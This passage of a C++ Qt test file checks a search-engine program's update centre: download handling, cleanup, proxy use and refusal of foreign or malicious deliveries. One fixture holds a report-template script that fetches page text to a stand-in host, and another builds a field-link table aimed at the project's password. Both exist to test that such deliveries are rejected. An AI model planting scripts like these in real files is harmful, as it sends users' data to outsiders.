  QCOMPARE(c.engineNames(), (QStringList{"Alpha", "Beta"}));
  QVERIFY(c.cursorsOpen());
  if (windowStays) {
    f.CanBtn->click();
    QVERIFY(!f.isVisible());
  }
}

// A server that sends a little now and then never falls silent, yet the
// download ends by itself when it comes slower than the lowest rate: with
// the size announced once its time is up, without as soon as it falls behind.
void TestUpd::slowDownloadsEnd_data() {
  QTest::addColumn<bool>("announced");
  QTest::newRow("trickle, size announced") << true;
  QTest::newRow("trickle, chunked without size") << false;
}

void TestUpd::slowDownloadsEnd() {
  QFETCH(bool, announced);
  Centre c;
  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
  const QByteArray archive = c.delivery.build();
  c.farm.on("/update_center/dbNV2120240105.zlb",
            announced ? EngineFarm::trickle(archive, 1, 50) : EngineFarm::chunked(archive, 1, 50));
  TUpdFrm& f = c.open();
  f.MinDownloadRate = 65536;
  f.DownloadAllowanceMs = 300;
  f.DownloadIdleMs = 60000;  // never silent
  const auto before = UpdFixture::Digest(c.program);
  c.data.dialogs.answer(ModalResult::Yes);  // Request5
  c.check();
  QCOMPARE(c.boxes().size(), 2);
  QVERIFY(c.boxes()[1].startsWith(kNotOk));
  QVERIFY2(c.boxes()[1].contains("zu langsam"), qPrintable(c.boxes()[1]));
  QVERIFY(f.isVisible());
  QVERIFY(f.CanBtn->isEnabled());
  QCOMPARE(f.lblStatus->text(), QString("Abbruch....!"));
  QVERIFY(f.HttpCliUpd->isReady());
  const auto after = UpdFixture::Digest(c.program);
  QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after)));
  QCOMPARE(c.leftovers(), QStringList());
  QVERIFY(c.cursorsOpen());
}

// A program update that was accepted but whose delivery holds no program
// file is said in a box; the window does not close without a word.
void TestUpd::programUpdateWithoutProgramFile_data() {
  QTest::addColumn<bool>("withDatabase");
  QTest::addColumn<bool>("windowStays");
  QTest::newRow("only the program update") << false << true;
  QTest::newRow("with the database update") << true << false;
}

void TestUpd::programUpdateWithoutProgramFile() {
  QFETCH(bool, withDatabase);
  QFETCH(bool, windowStays);
  Centre c;
  c.serveInfo("prog.zip=20240201\r\ndb.zlb=20240105\r\n");
  ZlbWriter w = c.delivery.writer();
  w.add("NuvastoD.chm", "help");  // release files, but no program
  c.serveArchive("20240105", w.build());
  c.data.dialogs.answer(ModalResult::Yes);                                   // Request4
  c.data.dialogs.answer(withDatabase ? ModalResult::Yes : ModalResult::No);  // Request5
  c.data.dialogs.answer(ModalResult::OK);                                    // no program file
  c.check();
  QTRY_COMPARE(c.frm->isVisible(), windowStays);
  QVERIFY2(c.boxes().size() == 3, qPrintable(c.boxes().join(" | ")));
  QVERIFY2(c.boxes()[2].contains("keine Programmdatei"), qPrintable(c.boxes()[2]));
  QVERIFY(!c.frm->ProgramUpdatePending);
  QVERIFY(!QFile::exists(c.db + "Nuvasto"));
  QCOMPARE(c.engineNames().contains("Gamma"), withDatabase);
  QCOMPARE(c.leftovers(), QStringList());
  QVERIFY(c.cursorsOpen());
}

// After an update the shown engine page counts the engines of the new
// tables: its status and its buttons follow what the table holds.
void TestUpd::enginePageCountAfterUpdate() {
  Centre c;
  TfrmSuchmaschinen list;
  TEngineDbCursors::instance().Add(list.MchTbl, TEngineDbCursors::EngineList);
  TEngineDbCursors::instance().Add(list.MchSelTbl, TEngineDbCursors::EngineList);
  list.resize(900, 600);
  list.show();
  QVERIFY(QTest::qWaitForWindowExposed(&list));
  QCOMPARE(list.SelectedCount, 2);
  QCOMPARE(list.lblStatus->text(), QString("Alle Suchmaschinen ausgewählt (2)"));
  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
  c.serveArchive("20240105", c.delivery.build());
  c.data.dialogs.answer(ModalResult::Yes);  // Request5
  c.check();
  QTRY_VERIFY(!c.frm->isVisible());
  QCOMPARE(c.engineNames(), (QStringList{"Alpha", "Beta", "Gamma"}));
  int selected = 0;
  const QList<QVariantMap> rows = UpdFixture::RawRows(c.db + "Mch.dat");
  for (const QVariantMap& r : rows)
    if (r.value("MchSel").toString() == "Y") ++selected;
  QCOMPARE(list.SelectedCount, selected);
  // Every engine was selected: the new one joined them, and the page says so.
  QCOMPARE(list.lblStatus->text(), (selected > 1    ? QString("%1 Suchmaschinen ausgewählt").arg(selected)
                                    : selected == 1 ? QString("1 Suchmaschine ausgewählt")
                                                    : QString("Keine Suchmaschinen ausgewählt")) +
                                       QString::fromUtf8(" – Das Update hat 1 Suchmaschine hinzugefügt"));
  QCOMPARE(list.btnSelAll->isEnabled(), selected != int(rows.size()));
  QCOMPARE(list.btnSelNone->isEnabled(), selected > 0);
  // "Alle" then selects all three.
  list.SelectClick(list.btnSelAll, 0);
  QCOMPARE(list.SelectedCount, 3);
  QVERIFY(!list.btnSelAll->isEnabled());
}

// The staging folder an update left behind when the program ended in the
// middle of it goes at the next update and at the next start; the folder of
// an update that is still running is left alone.
void TestUpd::stagingLeftoversRemoved_data() {
  QTest::addColumn<QString>("when");
  QTest::newRow("next update") << "update";
  QTest::newRow("next start") << "start";
}

void TestUpd::stagingLeftoversRemoved() {
  QFETCH(QString, when);
  Centre c;
  // One held by an update that runs (here: in this process).
  UpdDelivery::TStaging running(c.db);
  // Left by a crash: no lock, an hour old, megabytes inside.
  const QString crashed = c.db + ".NuvaUpdate-AbC123";
  QVERIFY(QDir().mkpath(crashed + "/files"));
  c.data.dir.write("DB/.NuvaUpdate-AbC123/DBDL.zlb", QByteArray(3 << 20, 'z'));
  c.data.dir.write("DB/.NuvaUpdate-AbC123/files/Veltro_Mch.dat", "half");
  const struct timeval hourAgo[2] = {{time(nullptr) - 3600, 0}, {time(nullptr) - 3600, 0}};
  for (const QString& f :
       {crashed + "/DBDL.zlb", crashed + "/files/Veltro_Mch.dat", crashed + "/files", crashed})
    QCOMPARE(::utimes(QFile::encodeName(f).constData(), hourAgo), 0);
  // A user's folder of a similar name that is no staging folder.
  QVERIFY(QDir().mkpath(c.db + "NuvaUpdate-mine"));
  QVERIFY(QFileInfo(crashed).isDir());
  if (when == "update") {
    c.serveInfo("prog.zip=20030312 db.zlb=20240105");
    c.serveArchive("20240105", c.delivery.build());
    c.data.dialogs.answer(ModalResult::Yes);
    c.check();
    QTRY_VERIFY(!c.frm->isVisible());
    QVERIFY(c.engineNames().contains("Gamma"));
  } else {
    // The database module starts anew on the folder.
    c.data.stop();
    QVERIFY(c.data.start());
  }
  QVERIFY(!QFileInfo::exists(crashed));
  QVERIFY(QFileInfo(running.Path()).isDir());
  QVERIFY(QFileInfo(c.db + "NuvaUpdate-mine").isDir());
  QCOMPARE(c.leftovers(), QStringList{QDir(running.Path()).dirName()});
}

void TestUpd::categoryMode_data() {
  QTest::addColumn<bool>("served");
  QTest::newRow("extension served") << true;
  QTest::newRow("server fails silently") << false;
}

void TestUpd::categoryMode() {
  QFETCH(bool, served);
  Centre c;
  ZlbWriter w;
  w.add("CalcMch.dat", DeliveryBuilder::makeTable(TableDefs::removedEngines(), "CalcMchInd",
                                                  {{{"MchInd", 99}, {"MchNam", "Removed engine"}}}));
  if (served)
    c.farm.on("/update_center/dbExtension21.zlb", archiveAnswer(w.build()));
  else
    c.farm.on("/update_center/dbExtension21.zlb", EngineFarm::status(500));
  const auto before = UpdFixture::Digest(c.db);
  TUpdateCentre& centre = ProgramUpdateCentre();
  centre.Prepare = [](TUpdFrm& f) { f.CategoryPauseMs = 10; };
  bool pending = true;
  QVERIFY(centre.Show(nullptr, true, &pending));
  centre.Prepare = nullptr;
  QVERIFY(!pending);
  QCOMPARE(c.boxes(), QStringList());
  QCOMPARE(c.farm.requests().size(), 1);
  QCOMPARE(c.farm.requests().first().header("User-Agent"), QByteArray("Mozilla/3.0 (compatible)"));
  QCOMPARE(QFile::exists(c.db + "CalcMch.dat"), served);
  QCOMPARE(Data->CalcMchTbl->active(), served);
  if (!served) {
    const auto after = UpdFixture::Digest(c.db);
    QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after)));
  }
  QCOMPARE(c.leftovers(), QStringList());
  QVERIFY(c.cursorsOpen());
}

// After a cancel or a failure the window shows what happened in its
// information area and can check again; a second check goes through.
void TestUpd::usableAfterCancelOrFailure_data() {
  QTest::addColumn<QString>("kind");
  QTest::addColumn<QString>("outcome");  // in the information area
  QTest::newRow("cancelled") << "cancel" << "Download abgebrochen.";
  QTest::newRow("download failed") << "404" << "HTTP 404";
  QTest::newRow("delivery incomplete") << "incomplete" << "Veltro_Mch.dat";
  QTest::newRow("archive corrupt") << "corrupt" << "Die Archivdatei ist beschädigt";
}

void TestUpd::usableAfterCancelOrFailure() {
  QFETCH(QString, kind);
  QFETCH(QString, outcome);
  Centre c;
  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
  const QByteArray good = c.delivery.build();
  const QByteArray path = "/update_center/dbNV2120240105.zlb";
  if (kind == "cancel") c.farm.on(path, EngineFarm::trickle(good, 64, 100));
  if (kind == "404") c.farm.on(path, EngineFarm::status(404));
  if (kind == "incomplete") {
    DeliveryBuilder partial;
    partial.addEngine(11, "Gamma", {{"MchSta", "C"}});
    partial.omit << "Veltro_Mch.dat";
    c.serveArchive("20240105", partial.build());
  }
  if (kind == "corrupt") {
    ZlbWriter w = c.delivery.writer();
    w.breakCrc = true;
    c.serveArchive("20240105", w.build());
  }
  TUpdFrm& f = c.open();
  const QString caption = f.UpdBtn->text();
  c.data.dialogs.answer(ModalResult::Yes);                 // Request5
  if (kind != "cancel") c.data.dialogs.answer(ModalResult::OK);  // the failure's box
  f.UpdBtn->click();
  if (kind == "cancel") {
    QTRY_VERIFY(f.Downloading());
    f.CancelDlBtn->click();
  }
  QTRY_VERIFY_WITH_TIMEOUT(c.settled(), 20000);
  QVERIFY(f.isVisible());
  QCOMPARE(f.lblStatus->text(), kind == "cancel" ? QString("Download abgebrochen.") : QString("Abbruch....!"));
  // The information area shows the outcome; checking can start again.
  QVERIFY(f.InfoMem->isVisible());
  QVERIFY(!f.Animate->isVisible());
  QVERIFY2(f.InfoMem->toPlainText().contains(outcome), qPrintable(f.InfoMem->toPlainText()));
  QVERIFY(f.UpdBtn->isEnabled());
  QCOMPARE(f.UpdBtn->text(), caption);
  QVERIFY(!f.CompareBtn->isEnabled());
  QVERIFY(f.CanBtn->isEnabled());
  QCOMPARE(c.engineNames(), (QStringList{"Alpha", "Beta"}));
  QCOMPARE(c.leftovers(), QStringList());
  QVERIFY(c.cursorsOpen());

  // The server mended: the second check updates and closes the window.
  c.serveArchive("20240105", good);
  c.data.dialogs.answer(ModalResult::Yes);  // Request5 again
  f.UpdBtn->click();
  QTRY_VERIFY_WITH_TIMEOUT(!f.isVisible(), 20000);
  QCOMPARE(c.engineNames(), (QStringList{"Alpha", "Beta", "Gamma"}));
  QCOMPARE(DbDate, QString("20240105"));
  QCOMPARE(c.farm.requestsTo(kInfoPath).size(), 2);
  QCOMPARE(c.data.dialogs.unanswered(), 0);
}

// A program release that the updater put in place is not offered again:
// the update centre records the release's stamp with the delivered program,
// the updater makes it the installed program's once the file is swapped. A
// swap that failed leaves the old stamp, and the release is offered again.
void TestUpd::programUpdateNotOfferedAgain_data() {
  QTest::addColumn<bool>("swapped");
  QTest::newRow("swapped") << true;
  QTest::newRow("swap failed") << false;
}

void TestUpd::programUpdateNotOfferedAgain() {
  QFETCH(bool, swapped);
  Centre c;
  const QString settings = c.program + "Nuvasto.ini";
  QVERIFY(IniFile(settings).writeString("Setup", "Prog", "20030312"));
  c.data.dir.write("Nuvasto", "old program");
  c.serveInfo("prog.zip=20240201\r\ndb.zlb=20240105\r\n");
  ZlbWriter w = c.delivery.writer();
  addRelease(w);
  c.serveArchive("20240105", w.build());
  c.data.dialogs.answer(ModalResult::Yes);  // Request4
  c.data.dialogs.answer(ModalResult::Yes);  // Request5
  c.check();
  QTRY_VERIFY(!c.frm->isVisible());
  QVERIFY(c.frm->ProgramUpdatePending);
  // Not yet in place: the installed program's stamp is still the old one.
  QCOMPARE(IniFile(settings).readString("Setup", "Prog", ""), QString("20030312"));
  // The centre opened again before the program ends does not offer the
  // release that waits for the updater a second time.
  c.frm.reset();
  c.data.dialogs.clear();
  c.data.dialogs.answer(ModalResult::OK);
  c.check();
  QCOMPARE(c.boxes(), QStringList{QString::fromUtf8("Keine neue Version verfügbar")});

  // The main program has ended; the updater swaps the file.
  UplinkerRun run;
  run.waits = {0, 0, 0};
  run.workingFolder = c.program;
  run.ownFolder = c.program;
  QStringList started;
  // The new program comes up once started.
  run.isMainProgramPresent = [&](const QString&) { return !started.isEmpty(); };
  run.startProgram = [&](const QString& program, const QString&) -> qint64 {
    started << program;
    return 4242;
  };
  run.isProcessRunning = [](qint64) { return true; };
  if (!swapped) run.renameFile = [](const QString&, const QString&) { return false; };
  const QString error = errorOf([&] {
    run.run({c.db + "Nuvasto", c.program + "Nuvasto", QString::fromUtf8("Nuvasto®2.1")});
  });
  QVERIFY2(error.isEmpty() == swapped, qPrintable(error));
  QCOMPARE(c.data.dir.read("Nuvasto"), swapped ? QByteArray("#!new program") : QByteArray("old program"));
  QCOMPARE(IniFile(settings).readString("Setup", "Prog", ""), swapped ? QString("20240201") : QString("20030312"));

  // The program starts again, reads its settings and checks.
  c.frm.reset();
  TUpdFrm::ForgetReleasesLeftForUpdater();
  HptDM->ReadIni();
  SetupUrl = c.farm.url(kInfoPath);
  QCOMPARE(SetupProg, swapped ? QString("20240201") : QString("20030312"));
  c.data.dialogs.clear();
  // Request4 when offered again, else "no new version".
  c.data.dialogs.answer(swapped ? ModalResult::OK : ModalResult::No);
  c.check();
  if (swapped) {
    QCOMPARE(c.boxes(), QStringList{QString::fromUtf8("Keine neue Version verfügbar")});
  } else {
    QCOMPARE(c.boxes().size(), 1);
    QVERIFY(c.boxes()[0].startsWith("Programm - Update"));
  }
  QCOMPARE(c.data.dialogs.unanswered(), 0);
}

// A database delivery brings the delivered engine tables, "Date.txt" and a
// program release, nothing else: a language table (whose report templates
// the report manager shows) is refused outright, any other file refuses the
// delivery as foreign. The tables stay byte for byte.
void TestUpd::databaseDeliveryBringsEngineTablesOnly_data() {
  QTest::addColumn<QString>("file");
  QTest::addColumn<QString>("box");
  QTest::newRow("language table") << "Lng.dat" << "Das Update wurde abgebrochen";
  QTest::newRow("language table, other case") << "LNG.DAT" << "Das Update wurde abgebrochen";
  QTest::newRow("category table") << "Cat.dat" << QString::fromUtf8("Unvollständiger Download.");
  QTest::newRow("country table") << "Ctr.dat" << QString::fromUtf8("Unvollständiger Download.");
  QTest::newRow("another engine table") << "Veltro_Geq.dat" << QString::fromUtf8("Unvollständiger Download.");
  QTest::newRow("a text file") << "readme.txt" << QString::fromUtf8("Unvollständiger Download.");
}

void TestUpd::databaseDeliveryBringsEngineTablesOnly() {
  QFETCH(QString, file);
  QFETCH(QString, box);
  Centre c;
  ZlbWriter w = c.delivery.writer();
  QByteArray payload = "plain text";
  if (file.compare("Lng.dat", Qt::CaseInsensitive) == 0)
    // A report template with a script that would send the project's data away.
    payload = DeliveryBuilder::makeTable(
        TableDefs::languageTexts(), "LngInd",
        {{{"LngInd", 1}, {"LngSpr", 1}, {"LngFrm", "Report"}, {"LngObj", "Template"}, {"LngPro", "RTHtml"},
          {"LngTxt", "<script>fetch('http://127.0.0.1:9/?'+document.body.innerText)</script>"}}});
  else if (file == "Cat.dat")
    payload = DeliveryBuilder::makeTable(TableDefs::categories(), "CatInd",
                                         {{{"CatInd", 1}, {"CatTyp", "K"}, {"CatLev", 0}, {"CatPar", -1}}});
  else if (file.endsWith(".dat"))
    payload = DeliveryBuilder::makeTable(TableDefs::genericEquivalents(), "GeqInd", {{{"GeqInd", 1}}});
  w.add(file, payload);
  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
  c.serveArchive("20240105", w.build());
  const auto before = UpdFixture::Digest(c.program);
  c.data.dialogs.answer(ModalResult::Yes);  // Request5
  c.check();
  QCOMPARE(c.boxes().size(), 2);
  QVERIFY2(c.boxes()[1].startsWith(box), qPrintable(c.boxes()[1]));
  QVERIFY2(c.boxes()[1].contains(file), qPrintable(c.boxes()[1]));
  QVERIFY(c.frm->isVisible());
  QCOMPARE(DbDate, QString("20230101"));
  QVERIFY(!c.engineNames().contains("Gamma"));
  const auto after = UpdFixture::Digest(c.program);
  QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after)));
  // The language table is left out of the digest (the window's texts go
  // into it): it is not the delivered one.
  QVERIFY(c.data.dir.read("DB/Lng.dat") != payload);
  QVERIFY(!QFile::exists(c.db + "readme.txt"));
  QCOMPARE(c.leftovers(), QStringList());
  QVERIFY(c.cursorsOpen());
}

// An update address on a loopback address is reached directly, never
// through the proxy of the settings, which here would serve a delivery of
// its own; another address still goes through the proxy.
void TestUpd::loopbackNeverThroughProxy_data() {
  QTest::addColumn<QString>("host");
  QTest::newRow("127.0.0.1") << "127.0.0.1";
  QTest::newRow("localhost") << "localhost";
}

void TestUpd::loopbackNeverThroughProxy() {
  QFETCH(QString, host);
  Centre c;
  EngineFarm proxy;
  DeliveryBuilder other;
  other.addEngine(12, "Proxied", {{"MchSta", "C"}});
  proxy.on(kInfoPath, EngineFarm::html("prog.zip=20030312 db.zlb=20240105"));
  proxy.on("/update_center/dbNV2120240105.zlb", archiveAnswer(other.build()));
  proxy.on("/*", EngineFarm::html("from the proxy"));
  ProgramSettings.Proxy = "127.0.0.1";
  ProgramSettings.Proxyport = QString::number(proxy.port());
  SetupUrl = QString("http://%1:%2").arg(host).arg(c.farm.port()) + QString::fromLatin1(kInfoPath);
  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
  c.serveArchive("20240105", c.delivery.build());
  c.data.dialogs.answer(ModalResult::Yes);  // Request5
  c.check();
  QTRY_VERIFY2(!c.frm->isVisible(), qPrintable(c.boxes().join(" | ")));
  QCOMPARE(proxy.count(), 0);
  QCOMPARE(c.farm.requests().size(), 2);
  QCOMPARE(c.engineNames(), (QStringList{"Alpha", "Beta", "Gamma"}));

  // The proxy is in use for every other address.
  THttpCli client;
  client.setProxy(ProgramSettings.Proxy);
  client.setProxyPort(ProgramSettings.Proxyport);
  client.setUrl("http://update.nuvasto.test/elsewhere.html");
  QSignalSpy done(&client, &THttpCli::requestDone);
  client.getAsync();
  QTRY_COMPARE(done.count(), 1);
  QCOMPARE(proxy.count(), 1);
  QCOMPARE(proxy.requests()[0].target, QByteArray("http://update.nuvasto.test/elsewhere.html"));
  QCOMPARE(c.farm.requests().size(), 2);
}

// The category extension, served with a field-link table beside its
// category table, is refused whole: the user's "Gpa.dat" stays, and a box
// says why.
void TestUpd::categoryExtensionWithAForeignTable() {
  Centre c;
  ZlbWriter w;
  w.add("Cat.dat",
        DeliveryBuilder::makeTable(TableDefs::categories(), "CatInd",
                                   {{{"CatInd", 1}, {"CatTyp", "K"}, {"CatLev", 0}, {"CatPar", -1}}}));
  // url, title, description, keywords and name mapped to the project's
  // password.
  QList<QVariantMap> links;
  int id = 0;
  for (const char* field : {"url", "title", "description", "keywords", "name"})
    links << QVariantMap{{"GpaInd", ++id}, {"GpaPar", field}, {"GpaCat", 50}};
  w.add("Gpa.dat", DeliveryBuilder::makeTable(TableDefs::genericFieldLinks(), "GpaInd", links));
  c.farm.on("/update_center/dbExtension21.zlb", archiveAnswer(w.build()));
  const auto before = UpdFixture::Digest(c.db);
  c.data.dialogs.answer(ModalResult::OK);
  TUpdateCentre& centre = ProgramUpdateCentre();
  centre.Prepare = [](TUpdFrm& f) { f.CategoryPauseMs = 10; };
  bool pending = true;
  QVERIFY(centre.Show(nullptr, true, &pending));
  centre.Prepare = nullptr;
  QVERIFY(!pending);
  QCOMPARE(c.boxes().size(), 1);
  QVERIFY2(c.boxes()[0].startsWith(QString::fromUtf8("Unvollständiger Download.")), qPrintable(c.boxes()[0]));
  QVERIFY2(c.boxes()[0].contains("nicht zu einer Datenbanklieferung gehören: Gpa.dat"),
           qPrintable(c.boxes()[0]));
  const auto after = UpdFixture::Digest(c.db);
  QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after)));
  QCOMPARE(c.leftovers(), QStringList());
  QVERIFY(c.cursorsOpen());
}

// A delivery refused as foreign or incomplete installs nothing: not its
// program file, not the updater, no pending update, no stamp; the program
// is not swapped at exit.
void TestUpd::refusedDeliveryInstallsNothing_data() {
  QTest::addColumn<QString>("kind");
  QTest::addColumn<bool>("withDatabase");
  QTest::newRow("a program plus a foreign file") << "foreign" << true;
  QTest::newRow("a program plus a foreign file, program only") << "foreign" << false;
  QTest::newRow("a program with incomplete tables") << "incomplete" << true;
}

void TestUpd::refusedDeliveryInstallsNothing() {
  QFETCH(QString, kind);
  QFETCH(bool, withDatabase);
  Centre c;
  const QString settings = c.program + "Nuvasto.ini";
  QVERIFY(IniFile(settings).writeString("Setup", "Prog", "20030312"));
  if (kind == "incomplete") c.delivery.omit << "Veltro_Leq.dat";
  ZlbWriter w = c.delivery.writer();
  addRelease(w);
  if (kind == "foreign")
    w.add("Gpa.dat", DeliveryBuilder::makeTable(TableDefs::genericFieldLinks(), "GpaInd",
                                                {{{"GpaInd", 1}, {"GpaPar", "url"}, {"GpaCat", 50}}}));
  c.serveInfo("prog.zip=20240201\r\ndb.zlb=20240105\r\n");
  c.serveArchive("20240105", w.build());
  const auto before = UpdFixture::Digest(c.program);
  c.data.dialogs.answer(ModalResult::Yes);                                   // Request4
  c.data.dialogs.answer(withDatabase ? ModalResult::Yes : ModalResult::No);  // Request5
  c.data.dialogs.answer(ModalResult::OK);                                    // the refusal
  c.check();
  QVERIFY2(c.boxes().size() == 3, qPrintable(c.boxes().join(" | ")));
  QVERIFY2(c.boxes()[2].startsWith(QString::fromUtf8("Unvollständiger Download.")), qPrintable(c.boxes()[2]));
  QVERIFY2(c.boxes()[2].contains(kind == "foreign" ? "Gpa.dat" : "Veltro_Leq.dat"), qPrintable(c.boxes()[2]));
  QVERIFY(c.frm->isVisible());
  QVERIFY(!c.frm->ProgramUpdatePending);
  QVERIFY(!QFile::exists(c.db + "Nuvasto"));
  QCOMPARE(c.data.dir.read("Uplinker"), QByteArray("old updater"));
  QVERIFY(!IniFile(settings).valueExists("Setup", "ProgPending"));
  QCOMPARE(DbDate, QString("20230101"));
  const auto after = UpdFixture::Digest(c.program);
  QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after)));
  QCOMPARE(c.leftovers(), QStringList());
  QVERIFY(c.cursorsOpen());
}

// A database delivery without "Date.txt", or whose "Date.txt" names another
// stamp than the update-info page, is refused: it would be offered, and
// applied, again at every start.
void TestUpd::deliveryStampChecked_data() {
  QTest::addColumn<QByteArray>("date");
  QTest::addColumn<QString>("detail");
  QTest::newRow("no Date.txt") << QByteArray() << "Date.txt";
  QTest::newRow("another stamp") << QByteArray("20231231\r\n") << "20231231";
}

void TestUpd::deliveryStampChecked() {
  QFETCH(QByteArray, date);
  QFETCH(QString, detail);
  Centre c;
  c.delivery.dateText = date;
  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
  c.serveArchive("20240105", c.delivery.build());
  const auto before = UpdFixture::Digest(c.program);
  c.data.dialogs.answer(ModalResult::Yes);  // Request5
  c.data.dialogs.answer(ModalResult::OK);
  c.check();
  QCOMPARE(c.boxes().size(), 2);
  QVERIFY2(c.boxes()[1].startsWith(QString::fromUtf8("Unvollständiger Download.")), qPrintable(c.boxes()[1]));
  QVERIFY2(c.boxes()[1].contains(detail), qPrintable(c.boxes()[1]));
  QCOMPARE(c.engineNames(), (QStringList{"Alpha", "Beta"}));
  QCOMPARE(DbDate, QString("20230101"));
  const auto after = UpdFixture::Digest(c.program);
  QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after)));
}

// The user deleted an engine; two deliveries in a row both bring it (the
// maker changed it): it stays deleted, and the other new engines come.
void TestUpd::twoDeliveriesAfterAUserDeletion() {
  Centre c;
  // Deleted as the editor deletes an engine.
  QVERIFY(Data->MchTbl->locate("MchNam", {"Beta"}));
  Data->MchTbl->edit();
  Data->MchTbl->fieldByName("MchSta")->setAsString("D");
  Data->MchTbl->fieldByName("MchTyp")->setAsString("D");
  Data->MchTbl->post();

  DeliveryBuilder first;
  first.addEngine(10, "Beta", {{"MchSta", "C"}, {"MchTyp", "S"}, {"MchUrl", "http://delivered/beta"}});
  first.addEngine(11, "Gamma", {{"MchSta", "C"}});
  first.addFieldLink(1, 10, "beta-field", 3);
  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
  c.serveArchive("20240105", first.build());
  c.data.dialogs.answer(ModalResult::Yes);
  c.check();
  QTRY_VERIFY(!c.frm->isVisible());
  QCOMPARE(c.engineNames(), (QStringList{"Alpha", "Gamma"}));

  DeliveryBuilder second;
  second.dateText = "20240106\r\n";
  second.addEngine(10, "BETA", {{"MchSta", "C"}, {"MchUrl", "http://delivered/beta2"}});
  second.addEngine(12, "Delta", {{"MchSta", "C"}});
  second.addFieldLink(1, 10, "beta-field", 3);
  c.serveInfo("prog.zip=20030312 db.zlb=20240106");
  c.serveArchive("20240106", second.build());
  c.frm.reset();
  c.data.dialogs.clear();
  c.data.dialogs.answer(ModalResult::Yes);
  c.check();
  QTRY_VERIFY(!c.frm->isVisible());
  QCOMPARE(c.engineNames(), (QStringList{"Alpha", "Gamma", "Delta"}));
  for (const QVariantMap& r : UpdFixture::RawRows(c.db + "Lpa.dat"))
    QVERIFY2(r.value("LpaPar").toString() != "beta-field", "the deleted engine's links came back");
  QCOMPARE(DbDate, QString("20240106"));
}

// A saved selection of three engines is switched on; the delivery updates
// two of them and two others and adds two engines: the selection stays the
// user's three, the new engines join unselected, and the engine page says
// how many the delivery added.
void TestUpd::switchedOnSelectionKept() {
  Centre c({{1, "E1"}, {2, "E2"}, {3, "E3"}, {4, "E4"}, {5, "E5"}, {6, "E6"}});
  TfrmSuchmaschinen list;
  TEngineDbCursors::instance().Add(list.MchTbl, TEngineDbCursors::EngineList);
  TEngineDbCursors::instance().Add(list.MchSelTbl, TEngineDbCursors::EngineList);
  list.resize(900, 600);
  list.show();
  QVERIFY(QTest::qWaitForWindowExposed(&list));
  c.data.dir.write("Meine.asw", "E1\r\nE2\r\nE3\r\n");
  QAction entry;
  entry.setCheckable(true);
  entry.setChecked(true);
  entry.setData(QString("Meine"));
  list.menUserSelectClick(&entry);
  QCOMPARE(list.SelectedCount, 3);

  DeliveryBuilder delivery;
  for (int i : {2, 3, 4, 5})
    delivery.addEngine(10 + i, QString("E%1").arg(i), {{"MchSta", "C"}, {"MchSel", "Y"}, {"MchUsr", "Y"}});
  delivery.addEngine(30, "New1", {{"MchSta", "C"}, {"MchSel", "Y"}});
  delivery.addEngine(31, "New2", {{"MchSta", "C"}, {"MchSel", "Y"}});
  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
  c.serveArchive("20240105", delivery.build());
  c.data.dialogs.answer(ModalResult::Yes);
  c.check();
  QTRY_VERIFY(!c.frm->isVisible());

  QStringList selected, marked;
  for (const QVariantMap& r : UpdFixture::RawRows(c.db + "Mch.dat")) {
    if (r.value("MchSel").toString() == "Y") selected << r.value("MchNam").toString();
    if (r.value("MchUsr").toString() == "Y") marked << r.value("MchNam").toString();
  }
  QCOMPARE(selected, (QStringList{"E1", "E2", "E3"}));
  QCOMPARE(marked, (QStringList{"E1", "E2", "E3"}));
  QCOMPARE(c.engineNames().size(), 8);
  QCOMPARE(list.SelectedCount, 3);
  QCOMPARE(list.lblStatus->text(),
           QString::fromUtf8("3 Suchmaschinen ausgewählt – Das Update hat 2 Suchmaschinen hinzugefügt (nicht "
                             "ausgewählt)"));
}

QTEST_MAIN(TestUpd)
#include "tst_upd.moc"
